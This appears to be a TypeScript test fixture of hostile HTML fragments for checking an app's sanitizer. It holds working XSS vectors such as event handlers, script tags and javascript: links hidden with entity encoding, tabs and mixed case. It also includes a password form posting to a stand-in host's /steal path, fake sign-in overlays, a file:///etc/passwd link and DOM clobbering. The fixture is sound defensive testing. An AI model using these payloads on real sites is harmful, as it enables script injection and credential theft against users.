// HTML a back end could send to take the app over. Whatever runs sets `window.__pwned` to the
// payload's name; outside addresses are on OUTSIDE_HOST, so a request there is easy to spot.

export const OUTSIDE_HOST = "evil.example";
/**
 * Shared origin for the outside addresses below, such as the one ending in /pixel.png. Because
 * they are all built from OUTSIDE_HOST, a test can look for that single host in the requests
 * instead of keeping a list of addresses.
 */
const OUT = `https://${OUTSIDE_HOST}`;

/** A link the fragment keeps: it opens outside the app through the link launcher. */
export const SAFE_LINK = "https://help.pelmora.example/returns";

/**
 * Returns script text and runs nothing itself. The text quotes the name with single quotes because
 * most uses sit inside a double-quoted attribute, so a name must contain neither kind of quote.
 * The name is the value left in window.__pwned and may differ from the entry's label: "tab" marks
 * the entry "tab inside javascript: link". In the srcdoc entry the text follows "parent.", so the
 * mark lands on the embedding page and not on the frame's own window.
 */
const ran = (name: string) => `window.__pwned='${name}'`;

/**
 * The entries differ in what they try: running script, loading from or posting to the outside
 * host, covering or restyling the page, or linking to other schemes. Several javascript: links are
 * spelled so that a plain text search misses them: the HTML parser turns &#106; into "j", and the
 * URL parser drops a tab inside the scheme and blanks before it. The last entry's name can shadow
 * document.getElementById. The SAFE_LINK entries are ordinary links that differ only in target and
 * text, so removing every link would not be a correct result.
 */
export const HOSTILE_HTML: readonly (readonly [name: string, html: string])[] = [
  ["script element", `<script>${ran("script")}</script>`],
  ["img onerror", `<img src="/missing-picture.png" onerror="${ran("img onerror")}" alt="gone">`],
  ["svg onload", `<svg onload="${ran("svg onload")}"><circle r="4"></circle></svg>`],
  ["details ontoggle", `<details open ontoggle="${ran("details ontoggle")}"><summary>More</summary>x</details>`],
  ["autofocus onfocus", `<div tabindex="0" autofocus onfocus="${ran("autofocus onfocus")}">focus</div>`],
  ["javascript: link", `<a href="javascript:${ran("javascript link")}">plain js</a>`],
  ["mixed-case javascript: link", `<a href="JaVaScRiPt:${ran("mixed case")}">mixed js</a>`],
  ["entity-encoded javascript: link", `<a href="&#106;avascript&colon;${ran("entities")}">encoded js</a>`],
  ["tab inside javascript: link", `<a href="jav&#x09;ascript:${ran("tab")}">tabbed js</a>`],
  ["blank-led javascript: link", `<a href=" &#x0A; javascript:${ran("blank led")}">blank js</a>`],
  ["svg xlink", `<svg><a xlink:href="javascript:${ran("svg xlink")}"><text y="10">svg link</text></a></svg>`],
  ["svg use", `<svg><use href="${OUT}/sprite.svg#x"></use></svg>`],
  ["iframe src", `<iframe src="${OUT}/frame"></iframe>`],
  ["iframe srcdoc", `<iframe srcdoc="<script>parent.${ran("srcdoc")}</script>"></iframe>`],
  ["object", `<object data="${OUT}/plugin.swf"></object>`],
  ["embed", `<embed src="${OUT}/plugin.swf">`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=${OUT}/">`],
  ["base", `<base href="${OUT}/">`],
  ["link stylesheet", `<link rel="stylesheet" href="${OUT}/theme.css">`],
  [
    "form with inputs",
    `<form action="${OUT}/steal" method="post"><label for="pw">Password</label>` +
      `<input id="pw" name="password" type="password" value="typed"><input type="image" src="${OUT}/go.png">` +
      `<textarea name="note">note</textarea><select name="s"><option>one</option></select>` +
      `<button type="submit">Sign in</button></form>`,
  ],
  ["button sent elsewhere", `<button form="checkout" formaction="${OUT}/steal">Pay</button>`],
  ["style block", `<p>restyled</p><style>body { display: none } * { background: url(${OUT}/style.png) }</style>`],
  [
    "fixed box",
    `<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Sign in again to continue</div>`,
  ],
  ["absolute box", `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">cover</div>`],
  ["CSS url()", `<p style="background-image: url('${OUT}/track.png')">styled</p>`],
  ["app class", `<div class="phone-frame">borrowed look</div>`],
  ["open dialog", `<dialog open>dialog box</dialog>`],
  ["popover", `<div popover="manual" id="pop">popover box</div>`],
  ["external picture", `<img src="${OUT}/pixel.png" alt="outside picture">`],
  ["picture sources", `<img srcset="${OUT}/wide.png 2x" alt="set"><picture><source srcset="${OUT}/p.png"></picture>`],
  ["table background", `<table background="${OUT}/table.png"><tr><td background="${OUT}/cell.png">cell</td></tr></table>`],
  ["media", `<video poster="${OUT}/poster.png" src="${OUT}/v.mp4"></video><audio src="${OUT}/a.mp3"></audio>`],
  ["image map", `<map name="m"><area shape="default" href="${OUT}/area"></map>`],
  ["link with target", `<a href="${SAFE_LINK}" target="_top">help in the top window</a>`],
  ["link with blank target", `<a href="${SAFE_LINK}" target="_blank">help in a new window</a>`],
  ["link without target", `<a href="${SAFE_LINK}">help</a>`],
  ["data: link", `<a href="data:text/html,<script>${ran("data link")}</script>">data link</a>`],
  ["file: link", `<a href="file:///etc/passwd">file link</a>`],
  ["intent: link", `<a href="intent://scan/#Intent;scheme=zxing;package=com.example;end">intent link</a>`],
  ["relative link", `<a href="/#app_navigation_screen">app page</a>`],
  ["named element", `<img name="getElementById" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="named">`],
];

/** All of them in one fragment, as one page of back-end HTML. */
export const ALL_HOSTILE_HTML = HOSTILE_HTML.map(([, html]) => `<div>${html}</div>`).join("");
